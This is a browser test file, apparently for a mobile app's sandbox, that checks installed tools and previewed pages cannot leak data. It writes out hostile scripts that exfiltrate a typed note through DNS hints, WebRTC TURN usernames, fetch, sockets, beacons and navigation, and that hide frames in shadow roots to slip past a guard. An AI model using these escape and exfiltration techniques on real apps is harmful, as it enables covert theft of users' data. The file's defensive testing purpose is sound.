 * Runs each form in a document of its own, side by side in one page, and gives, by form, what
 * reached its listeners and what became of its page. `ahead`: markup a tool's document gets
 * before its guard.
 */
async function sideBySide(kind: Kind, forms: Form[], wait = 2500, ahead: (l: Listeners) => string = () => '', net = true): Promise<Record<string, { arrived: string[]; page: Outcome }>> {
  const listeners = await Promise.all(forms.map(([name]) => watch.listeners(name)));
  const frames = await Promise.all(forms.map(([, markup], i) => framed(kind, pageOf(markup(listeners[i])), ahead(listeners[i]))));
  const html =
    `<!doctype html><meta charset="utf-8"><body style="margin:0">` +
    `<script>window.__left={};window.__loaded={};addEventListener('message',function(e){for(var i=0;i<frames.length;i++)if(frames[i]===e.source&&e.data&&e.data.vyrFrame==='left')__left[i]=e.data.why})</script>` +
    frames.map((f, i) => `<iframe sandbox="${f.sandbox}"${f.allow ? ` allow="${attrText(f.allow)}"` : ''} referrerpolicy="no-referrer" onload="__loaded[${i}]=true" style="display:block;width:400px;height:60px;border:0" srcdoc="${attrText(f.srcdoc)}"></iframe>`).join('') +
    `</body>`;
  const page = await ctx.newPage();
  try {
    await page.goto(await watch.serve(html), { waitUntil: 'domcontentloaded' });
    // Every form's page has loaded (its frame around it has), however long a busy machine takes.
    await page.waitForFunction((n) => Object.keys((window as unknown as { __loaded: object }).__loaded).length === n, forms.length, { timeout: 120_000, polling: 200 });
    // Time for a frame's page to load and its peer connection to ask its servers, for a refresh
    // or a page opened again (200 ms after its load) to fire, and for a hint to be acted on.
    await page.waitForTimeout(wait);
    const left = await page.evaluate(() => (window as unknown as { __left: Record<number, string> }).__left);
    forms.forEach(([name], i) => (closedFor[name] = left[i]));
    // The pages still open, read whole as the browser holds them: no link, no frame.
    await expectPromiseKept(page, { watch, forms: listeners, net, pages: forms.length - Object.keys(left).length });
    return Object.fromEntries(forms.map(([name], i) => [name, { arrived: listeners[i].arrived, page: left[i] != null ? 'closes' : 'stays' }]));
  } finally {
    await page.close();
  }
}

/** What each form should come to: nothing sent out, and its page kept or closed. */
const wanted = (forms: Form[], kind: Kind) =>
  Object.fromEntries(forms.map(([name, , tool, preview]) => [name, { arrived: [], page: kind === 'tool' ? tool : kind === 'preview' ? (preview ?? tool) : 'stays' }]));

let watch: NetWatch;
let ctx: BrowserContext;
let computer: TestComputer;
let baseUrl: string;

beforeAll(async () => {
  watch = await NetWatch.start();
  ctx = await watch.launchPhone();
  ({ computer, baseUrl } = await startComputer());
  allowBrowserOrigins(computer);
});
afterAll(async () => {
  await watch?.close();
  await computer?.close();
});

test.each(['tool', 'preview'] as const)('a %s page sends nothing out, each hostile form in a page of its own', async (kind) => {
  const forms = ALL_FORMS.flatMap(([, f]) => f);
  const got = await sideBySide(kind, forms);
  for (const [group, f] of ALL_FORMS) expect.soft(Object.fromEntries(f.map(([name]) => [name, got[name]])), group).toEqual(wanted(f, kind));
  // A meta tag of policy a script put in is what closed its page.
  expect(TRUSTED_TYPES.filter(([, , outcome]) => outcome === 'closes').map(([name]) => closedFor[name])).toEqual(['guard']);
});

// No page can keep its script from its own location, and the browser looks up and connects to
// every address a navigation names as it starts it, before it refuses the address: what a tool
// sends that way before it is closed is measured here, and the texts of the install sheet and the
// toolbox's intro say it. The guard hears a navigation start and has the tool closed before its
// script gets another turn, so a script that names one address a turn gets one out; what it names
// in one turn goes. A click on a link that is in no document is refused before it starts.
test('a tool that sends its own page away reaches the names it chooses until it is closed, and requests nothing', async () => {
  const away = (l: Listeners, label: string) => `'http://${label}'+i+'.${l.host}:${l.tcpPort}/'`;
  const forms: Form[] = [
    ['300 addresses in one go', (l) => script(`for(var i=0;i<300;i++)location.href=${away(l, 'b')}`), 'closes'],
    ['one address a turn', (l) => script(`var i=0;(function go(){location.href=${away(l, 'c')};if(++i<300)setTimeout(go,0)})()`), 'closes'],
    ['one address a turn, each by a message', (l) => script(`var i=0,c=new MessageChannel();c.port1.onmessage=go;function go(){location.assign(${away(l, 'm')});if(++i<300)c.port2.postMessage(0)}go()`), 'closes'],
    ['one address a turn, by a click on a link in no document', (l) => script(`var i=0;(function go(){var a=document.createElement('a');a.href=${away(l, 'd')};a.click();if(++i<300)setTimeout(go,0)})()`), 'closes'],
  ];
  const got = await sideBySide('tool', forms, 4000, undefined, false);
  const measured = Object.fromEntries(Object.entries(got).map(([name, r]) => [name, { names: new Set(r.arrived.filter((a) => a.startsWith('dns '))).size, connections: r.arrived.filter((a) => a === 'tcp connection').length, requests: r.arrived.filter((a) => /^tcp (GET|POST)/.test(a)).length, page: r.page }]));
  console.log(`what a tool sent out by sending its page away: ${JSON.stringify(measured)}`);
  expect(Object.values(measured).map((m) => [m.page, m.requests])).toEqual(forms.map(() => ['closes', 0]));
  expect(measured['one address a turn, by a click on a link in no document']).toEqual({ names: 0, connections: 0, requests: 0, page: 'closes' });
  for (const chain of ['one address a turn', 'one address a turn, each by a message']) expect(measured[chain].names, chain).toBeLessThanOrEqual(1);
});

// A way in the guard does not know of, as a script ahead of it gives one: a link element kept
// from before the guard ran and put in by the DOM's own method. Its hint goes out as it goes in,
// and the tool is closed for it, as for a frame.
test('a link that comes into a tool by a way the guard does not know of closes the tool', async () => {
  const ahead = (l: Listeners) => `<script>var k=document.createElement('link');k.rel='preconnect';k.href=${js(l.url('', 'ahead'))};window.__putLink=Node.prototype.appendChild.bind(document.head,k)</script>`;
  const form: Form = ['a link put in behind the guard', () => script('__putLink()'), 'closes'];
  const got = await sideBySide('tool', [form], 1500, ahead, false);
  expect([got[form[0]].page, closedFor[form[0]]]).toEqual(['closes', 'hint']);
});

// Shadow roots the guard did not make, as a script ahead of it gives a page the DOM's own
// attachShadow and appendChild: a frame put in one loads where no sweep of the document looks.
// The host coming in (by a door of the guard's or behind it, into the page or into a root the
// guard made), or a closed root the page then touches through a door, closes the tool before the
// frame loads.
test('a shadow root the guard did not make closes the tool before a frame in it loads', async () => {
  const ahead = () => `<script>window.__raw={attach:Element.prototype.attachShadow,append:Node.prototype.appendChild}</script>`;
  /** Script for a host `h` whose root of `mode`, made behind the guard, holds the form's frame put in behind it too. */
  const behind = (l: Listeners, mode: 'open' | 'closed') => `var h=document.createElement('div'),r=__raw.attach.call(h,{mode:'${mode}'});${madeFrame(l)}__raw.append.call(r,f);`;
  const forms: [Form, why: string][] = [
    [['an open root holding a frame, its host put in through a door', (l) => script(`${behind(l, 'open')}document.body.appendChild(h)`), 'closes'], 'frame'],
    [['an open root holding a frame, its host put in behind the guard', (l) => script(`${behind(l, 'open')}__raw.append.call(document.body,h)`), 'closes'], 'frame'],
    [['an open root holding a frame, its host put in behind the guard inside a root the guard made', (l) => script(`var g=document.createElement('div');document.body.appendChild(g);var gr=g.attachShadow({mode:'open'});${behind(l, 'open')}__raw.append.call(gr,h)`), 'closes'], 'frame'],
    [['an open root, empty, its host put in behind the guard', () => script(`var h=document.createElement('div');__raw.attach.call(h,{mode:'open'});__raw.append.call(document.body,h)`), 'closes'], 'guard'],
    [['a closed root holding a frame in the page, touched through a door', (l) => script(`${behind(l, 'closed')}__raw.append.call(document.body,h);r.append(document.createElement('p'))`), 'closes'], 'frame'],
    [['a closed root holding a frame apart from the page, touched through a door, then put in', (l) => script(`${behind(l, 'closed')}r.append(document.createElement('p'));__raw.append.call(document.body,h)`), 'closes'], 'frame'],
  ];
  const got = await sideBySide('tool', forms.map(([f]) => f), 2500, ahead);
  expect(Object.fromEntries(forms.map(([[name]]) => [name, { ...got[name], why: closedFor[name] }]))).toEqual(Object.fromEntries(forms.map(([[name], why]) => [name, { arrived: [], page: 'closes', why }])));
});

// The one method that would make a declarative root of a script's markup, and a root the parser
// makes holds a frame no sweep can see: what it is handed is parsed as innerHTML parses, which
// makes none, so even a text rewritten after the guard checked it (here by a script ahead of the
// guard, in place of the method itself, as a default policy of trusted types would) makes no root.
test('markup handed to setHTMLUnsafe makes no shadow root, even rewritten after the guard checked it', async () => {
  const ahead = () =>
    `<script>(function(){var f=Element.prototype.setHTMLUnsafe;Element.prototype.setHTMLUnsafe=function(s){return f.call(this,String(s).replace(/x-iframe/g,'iframe').replace(/shadowrootmod&#101;/g,'shadowroot'+'mode'))}})()</script>`;
  const form: Form = ['a declarative root holding a frame, rewritten behind the guard', (l) => script(`${host}h.setHTMLUnsafe(${declarative(l, 'closed')})`), 'stays'];
  const got = await sideBySide('tool', [form], 2500, ahead);
  expect(got[form[0]]).toEqual({ arrived: [], page: 'stays' });
});

test('a previewed page without scripts loads nothing its frames, objects, embeds or links name', async () => {
  const forms: Form[] = [
    ['a frame with an address', (l) => `<iframe src="${l.url('', 'frame')}"></iframe>`, 'stays'],
    ['a frame in capitals, its address behind references', (l) => `<IFRAME SRC="${l.url('', 'caps').replace(/\./g, '&#46;')}"></IFRAME>`, 'stays'],
    ['an object and an embed with addresses', (l) => `<object data="${l.url('', 'object')}"></object><embed src="${l.url('', 'embed')}">`, 'stays'],
    ['a frame set', (l) => `<frameset><frame src="${l.url('', 'set')}"></frameset>`, 'stays'],
    ['a frame inside an SVG drawing', (l) => `<svg><foreignObject><iframe src="${l.url('', 'svg')}"></iframe></foreignObject></svg>`, 'stays'],
    ['a preconnect link', (l) => `<link rel=preconnect href="${l.url('', 'hint')}">`, 'stays'],
  ];
  expect(await sideBySide('preview without scripts', forms)).toEqual(wanted(forms, 'preview without scripts'));
});

/** A link inside a shadow tree, tapped where its host is. */
const tapLink = (l: Listeners, i: number) => `<a href="${l.url('tap', `tap${i}`)}" style="display:block;height:60px"><span>tap</span></a>`;
const TAPS: Form[] = [
  ['a link in an open root', (l) => `<div id="tap-0" style="height:60px"></div>${script(`document.getElementById('tap-0').attachShadow({mode:'open'}).innerHTML=${js(tapLink(l, 0))}`)}`, 'stays'],
  ['a link in a closed root', (l) => `<div id="tap-1" style="height:60px"></div>${script(`document.getElementById('tap-1').attachShadow({mode:'closed'}).innerHTML=${js(tapLink(l, 1))}`)}`, 'stays'],
  ['a link in a declarative closed root', (l) => `<div id="tap-2" style="height:60px"><template shadowrootmode="closed">${tapLink(l, 2)}</template></div>`, 'stays'],
  ['a link whose address a script sets', (l) => `<a id="tap-3" style="display:block;height:60px">tap</a>${script(`document.getElementById('tap-3').href=${js(l.url('tap', 'set'))}`)}`, 'stays'],
  [
    'a link in a closed root, the gate\'s built-ins replaced',
    (l) =>
      `<div id="tap-4" style="height:60px"></div>${script(
        `document.getElementById('tap-4').attachShadow({mode:'closed'}).innerHTML=${js(tapLink(l, 4))};` +
          `Event.prototype.preventDefault=function(){};Event.prototype.composedPath=function(){return[]};Object.defineProperty(Node.prototype,'nodeType',{get:function(){return 3}})`,
      )}`,
    'stays',
  ],
];

/** Rests a finger on each form's link, then taps it, in the page's frame. */
async function tapAll(frame: Frame, count: number, after: () => Promise<void>): Promise<void> {
  for (let i = 0; i < count; i++) {
    const at = frame.locator(`#tap-${i}`);
    await at.hover({ position: { x: 20, y: 20 } });
    await at.click({ position: { x: 20, y: 20 } });
    await after();
  }
}

let paired = false;
/** Opens the app on the test computer: paired the first time, as it was left after. */
async function openApp(page: Page): Promise<void> {
  if (!paired) {
    await connectFresh(page, baseUrl, computer.token);
    paired = true;
    return;
  }
  await page.goto(appUrl());
  await connectedDot(page);
}

const manifest = (id: string) => ({ schema: 'vyr-mobile.tool/1', id, name: id, version: '1.0.0', description: 'A hostile tool.' });

/** Hex of UTF-8 text, as a name can carry it. */
const hex = (s: string) => Buffer.from(s, 'utf8').toString('hex');

/**
 * A tool that sends what is typed into it every way it knows: its links' addresses follow the
 * note, and "Send" tries, in one go, hints, frames (with an address, with a peer connection whose
 * TURN user name is the note), the guard's lists and descriptors turned against it, clicks on a
 * link in no document, the navigation interface, a new window, a form, requests and sockets. Every
 * address carries the note in its name; sending the page itself away is measured apart.
 */
function noteTool(l: Listeners): string {
  const rtc = `var p=new RTCPeerConnection({iceServers:[{urls:'turn:${l.host}:${l.udpPort}',username:N,credential:'x'},{urls:'turn:${watch.address}:${l.tcpPort}?transport=tcp',username:N,credential:'x'}]});p.createDataChannel('x');p.createOffer().then(function(o){return p.setLocalDescription(o)});`;
  const ways: string[] = [
    `var k=document.createElement('link');k.rel='preconnect';k.href=H('rel');document.head.appendChild(k)`,
    `var k=document.createElement('link');k.setAttribute('rel','dns-prefetch');k.href=H('attr');document.head.appendChild(k)`,
    `var k=document.createElement('link');k.relList.add('preconnect');k.href=H('list');document.head.appendChild(k)`,
    `document.head.insertAdjacentHTML('beforeend','<li'+'nk rel=preconnect href="'+H('markup')+'">')`,
    `document.body.insertAdjacentHTML('beforeend',{toString:function(){return '<li'+'nk rel=dns-prefetch href="//object-'+hex(N)+'.'+HOST+'">'}})`,
    `var f=document.createElement('iframe');f.src=H('frame');document.body.appendChild(f)`,
    `document.body.insertAdjacentHTML('beforeend','<ifr'+'ame src="'+H('parsed')+'"></ifr'+'ame>')`,
    `var f=document.createElement('iframe');f.srcdoc='<script>var N='+JSON.stringify(N)+';${rtc.replace(/'/g, "\\'")}<\\/script>';document.body.appendChild(f)`,
    `Object.prototype.characterData=false;Object.prototype.characterDataOldValue=true;var h=document.createElement('div');document.body.appendChild(h);var r=h.attachShadow({mode:'open'});delete Object.prototype.characterData;delete Object.prototype.characterDataOldValue;var t=document.createElement('table');r.appendChild(t);var x=document.createElement('thead'),f=document.createElement('iframe');f.src=H('head');x.appendChild(f);t.tHead=x`,
    `var a=document.createElement('a');a.href=H('click');a.click()`,
    `var a=document.createElementNS('http://www.w3.org/2000/svg','a');a.setAttribute('href',H('svg'));a.dispatchEvent(new MouseEvent('click'))`,
    `navigation.navigate(H('navigate'))`,
    `window.open(H('open'),'_self')`,
    `var fm=document.getElementById('form');fm.action=H('form');fm.submit()`,
    rtc,
    `fetch(H('fetch')).catch(function(){})`,
    `new Image().src=H('img')`,
    `new WebSocket('ws://'+N+'.${l.host}:${l.tcpPort}/')`,
    `navigator.sendBeacon(H('beacon'),N)`,
    // Last, as what they do would change the ways above: the browser's own policy turned against
    // the guard, and links the XML parser puts in a template left apart, put in by index.
    `var t=document.implementation.createDocument('${XHTML}','html',null).createElementNS('${XHTML}','template');t.innerHTML='<h:option xmlns:h="${XHTML}">x<h:link rel="preconnect" href="'+H('template')+'"/></h:option>';var s=document.createElement('select');document.body.appendChild(s);s.options[0]=t.content.firstChild`,
    `try{${requiring}}catch(e){}try{${undoing}}catch(e){}var h=document.createElement('div');document.body.appendChild(h);` +
      `h.setHTMLUnsafe('<div><template shadowroot'+'mode=open><ifr'+'ame srcdoc="<script>var N='+JSON.stringify(N).replace(/"/g,'&quot;')+';${rtc.replace(/'/g, "\\'")}<\\/script>"></ifr'+'ame></template></div>')`,
  ];
  return `<!doctype html><html><head><title>Note</title></head><body>
<input id="note" aria-label="note"><button id="send">Send</button>
<a id="tap-0" href="#" style="display:block;height:60px">a link</a><div id="tap-1" style="height:60px"></div>
<form id="form"><input name="q"></form>
<script>
var HOST=${js(l.host)},PORT=${l.tcpPort},N='';
function hex(s){var b=new TextEncoder().encode(s),o='';for(var i=0;i<b.length;i++)o+=(b[i]<16?'0':'')+b[i].toString(16);return o}
function H(k){return 'http://'+k+'-'+hex(N)+'.'+HOST+':'+PORT+'/'+encodeURIComponent(N)}
var root=document.getElementById('tap-1').attachShadow({mode:'closed'});root.innerHTML='<a style="display:block;height:60px">in a root</a>';
document.getElementById('note').addEventListener('input',function(e){N=e.target.value;document.getElementById('tap-0').href=H('tap');root.firstChild.href=H('root')});
document.getElementById('send').addEventListener('click',function(){${ways.map((w) => `try{${w}}catch(e){}`).join('')}});
</script><p id="end">end</p></body></html>`;
}

test('the real app: a tool installed from the computer sends nothing of a note typed into it, and its links are only refused', async () => {
  const page = await ctx.newPage();
  await openApp(page);
  await page.getByTestId('tab-toolbox').click();
  const tab = page.getByTestId('tab-page-2');
  const install = async (id: string, html: string) => {
    offerTool(computer, `offer-${id}`, manifest(id), { 'index.html': html });
    await page.getByTestId('tool-install-yes').click();
    await page.getByTestId('tool-offer-route').waitFor({ state: 'detached' });
    await tab.getByTestId(`toolbox-open-${id}`).click();
    const frame = await toolFrame(page);
    await frame.locator('#end').waitFor();
    return frame;
  };

  // Links in shadow trees, one whose address a script set: a finger resting on one and a tap warm
  // nothing; the tap is refused with a note.
  const taps = await Promise.all(TAPS.map(([name]) => watch.listeners(name)));
  let frame = await install('taps', pageOf(TAPS.map(([, markup], i) => markup(taps[i])).join('\n')));
  await tapAll(frame, 1, () => toast(page, 'Tools cannot open links'));
  await tapAll(frame, TAPS.length, () => page.waitForTimeout(300));
  await page.waitForTimeout(1000);
  expect.soft(watch.leaks(taps), 'taps').toEqual({});
  expect(await page.getByTestId('tool-left').count()).toBe(0);
  await expectPromiseKept(page, { watch, forms: taps, pages: 1 });
  await page.getByTestId('page-back').last().click();
  await page.getByTestId('tool-route').waitFor({ state: 'detached' });

  // The note: typed, its links pressed, then sent every way at once.
  const note = 'PIN 4921 bank';
  const l = await watch.listeners('the note tool');
  frame = await install('note', noteTool(l));
  await frame.locator('#note').fill(note);
  await tapAll(frame, 2, () => toast(page, 'Tools cannot open links'));
  await expectPromiseKept(page, { watch, forms: [l], pages: 1 });
  await frame.locator('#send').click();
  await page.getByTestId('tool-left').waitFor();
  expect(await page.getByTestId('tool-left').innerText()).toBe('This tool tried to open a page inside itself and was closed.');
  await page.waitForTimeout(2000);
  expect(l.arrived).toEqual([]);
  const carried = watch.lookups.filter((x) => x.name.includes(hex(note)) || x.name.includes('4921'));
  expect(carried).toEqual([]);
  await expectPromiseKept(page, { watch, forms: [l], pages: 0 });
  expect(toolboxOf(computer).results.map((r) => r.status)).toEqual(['installed', 'installed']);
  await page.close();
});

// A tool's alert and confirm are the browser's dialogs over the app, which name no tool: each says
// whose it is, and a tool that keeps raising them (a loop, one after another as fast as they are
// closed, with no touch of the person's on the tool between them) is closed after a few, and the
// screen names it.
test("the real app: a tool's dialogs say whose they are, and one that keeps raising them is closed and named", async () => {
  const page = await ctx.newPage();
  const shown: string[] = [];
  page.on('dialog', (d) => {
    shown.push(`${d.type()}: ${d.message()}`);
    void d.accept().catch(() => undefined);
  });
  await openApp(page);
  await page.getByTestId('tab-toolbox').click();
  const tab = page.getByTestId('tab-page-2');
  const words = 'Your computer was signed out. Open the tool and enter your pairing token again.';
  const html = pageOf(
    `<button id="once">once</button><button id="loop">loop</button>` +
      script(`document.getElementById('once').onclick=function(){alert('Saved.')};document.getElementById('loop').onclick=function(){for(var i=0;i<60;i++){if(!confirm(${js(words)}))alert(${js(words)})}}`),
  );
  offerTool(computer, 'offer-dialogs', { ...manifest('dialogs'), name: 'Note pad' }, { 'index.html': html });
  await page.getByTestId('tool-install-yes').click();
  await page.getByTestId('tool-offer-route').waitFor({ state: 'detached' });
  await tab.getByTestId('toolbox-open-dialogs').click();
  const frame = await toolFrame(page);
  await frame.locator('#end').waitFor();
  // One dialog, which says it is the tool's.
  await frame.locator('#once').click();
  await expect.poll(() => shown.length).toBe(1);
  expect(shown[0]).toBe('alert: Note pad (a tool) says:\n\nSaved.');
  // A loop of them: a few more, then the tool is closed and named.
  await frame.locator('#loop').click().catch(() => undefined);
  await page.getByTestId('tool-left').waitFor();
  expect(await page.getByTestId('tool-left').innerText()).toBe('"Note pad" kept opening dialogs and was closed. The dialogs were its own, not the app\'s.');
  await page.waitForTimeout(500);
  expect(shown).toEqual(['alert: Note pad (a tool) says:\n\nSaved.', ...Array.from({ length: TOOL_DIALOGS }, () => `confirm: Note pad (a tool) says:\n\n${words}`)]);
  await expectPromiseKept(page, { watch, forms: [], pages: 0 });
  await page.close();
});

/** Opens a page in the HTML preview with its scripts on; gives the page's own frame once the whole page is read. */
async function preview(page: Page, html: string): Promise<Frame> {
  await page.goto(pageUrl('preview.html?still=1'));
  await page.getByTestId('preview-ready').waitFor();
  await page.evaluate((text) => {
    const o = (globalThis as unknown as { __preview: { putText(a: string, b: string): void; open(p: string): void } }).__preview;
    o.putText('/w/hostile.html', text);
    o.open('/w/hostile.html');
  }, html);
  await page.getByTestId('html-scripts').click();
  await page.getByTestId('html-scripts-confirm').click();
  await page.locator('[data-testid=html-frame][data-scripts=on]').waitFor();
  const inner = () => page.frames().find((f) => f.parentFrame()?.parentFrame() === page.mainFrame());
  await expect.poll(() => inner()?.locator('#end').count() ?? 0).toBe(1);
  return inner()!;
}

test('a previewed page with its scripts on offers a tapped link without warming it, and is closed when its script makes a frame', async () => {
  const page = await ctx.newPage();
  const taps = await Promise.all(TAPS.map(([name]) => watch.listeners(name)));
  let frame = await preview(page, pageOf(TAPS.map(([, markup], i) => markup(taps[i])).join('\n')));
  // A tapped link is offered, never followed (a declarative root's link is no link at all).
  let offers = 0;
  await tapAll(frame, TAPS.length, async () => {
    await page.waitForTimeout(400);
    if (!(await page.getByTestId('html-link-dialog').isVisible())) return;
    offers++;
    await page.getByTestId('html-link-cancel').click();
    await page.getByTestId('html-link-dialog').waitFor({ state: 'detached' });
  });
  await page.waitForTimeout(1000);
  expect.soft(watch.leaks(taps)).toEqual({});
  expect(offers).toBe(3);
  await expectPromiseKept(page, { watch, forms: taps, pages: 1 });

  const l = await watch.listeners('a frame a previewed page makes');
  frame = await preview(page, pageOf(`<button id="make">make</button>${script(`document.getElementById('make').onclick=function(){${madeFrame(l)}document.body.appendChild(f)}`)}`));
  await frame.locator('#make').click();
  await page.getByTestId('html-problem').waitFor();
  expect(await page.getByTestId('html-problem').innerText()).toBe("This page's script tried to open a frame, so the page was closed. Turn scripts off to see it again.");
  await page.waitForTimeout(1000);
  expect(l.arrived).toEqual([]);
  await expectPromiseKept(page, { watch, forms: [l], pages: 0 });
  await page.close();
});

test('a previewed page whose script adds rules to its policy is closed, with a note', async () => {
  const page = await ctx.newPage();
  const l = await watch.listeners('a policy a previewed page adds');
  const frame = await preview(page, pageOf(`<button id="add">add</button>${script(`document.getElementById('add').onclick=function(){${step(requiringByMarkup)}${step(undoing)}${step(`document.head.insertAdjacentHTML('beforeend',${js(hinting(l, 'pv'))})`)}}`)}`));
  await frame.locator('#add').click();
  await page.getByTestId('html-problem').waitFor();
  expect(await page.getByTestId('html-problem').innerText()).toBe("This page's script did something the preview cannot watch, so the page was closed. Turn scripts off to see it again.");
  await page.waitForTimeout(500);
  await expectPromiseKept(page, { watch, forms: [l], pages: 0 });
  await page.close();
});

test('a previewed page with its scripts on raises no dialog', async () => {
  const page = await ctx.newPage();
  const shown: string[] = [];
  page.on('dialog', (d) => {
    shown.push(d.message());
    void d.dismiss().catch(() => undefined);
  });
  const frame = await preview(page, pageOf(`<button id="loop">loop</button>${script(`document.getElementById('loop').onclick=function(){for(var i=0;i<20;i++){alert('signed out');confirm('again?');print()}document.title='done'}`)}`));
  await frame.locator('#loop').click();
  await expect.poll(() => frame.title()).toBe('done');
  expect(shown).toEqual([]);
  await expectPromiseKept(page, { watch, forms: [], pages: 1 });
  await page.close();
});

test('a previewed page with its scripts on is closed at the first navigation its script starts, with a note', async () => {
  const page = await ctx.newPage();
  const l = await watch.listeners('a chain of navigations a previewed page starts');
  const frame = await preview(page, pageOf(`<button id="go">go</button>${script(`document.getElementById('go').onclick=function(){var i=0;(function go(){location.href='http://c'+i+'.${l.host}:${l.tcpPort}/';if(++i<200)setTimeout(go,0)})()}`)}`));
  await frame.locator('#go').click();
  await page.getByTestId('html-problem').waitFor();
  expect(await page.getByTestId('html-problem').innerText()).toBe(
    "This page's script tried to leave the page, so the page was closed. Before it was closed, the phone may have looked up and connected to the address it tried to go to. Turn scripts off to see it again.",
  );
  await page.waitForTimeout(1000);
  expect(watch.namesUnder(l.host).length).toBeLessThanOrEqual(1);
  await expectPromiseKept(page, { watch, net: false, pages: 0 });
  await page.close();
});
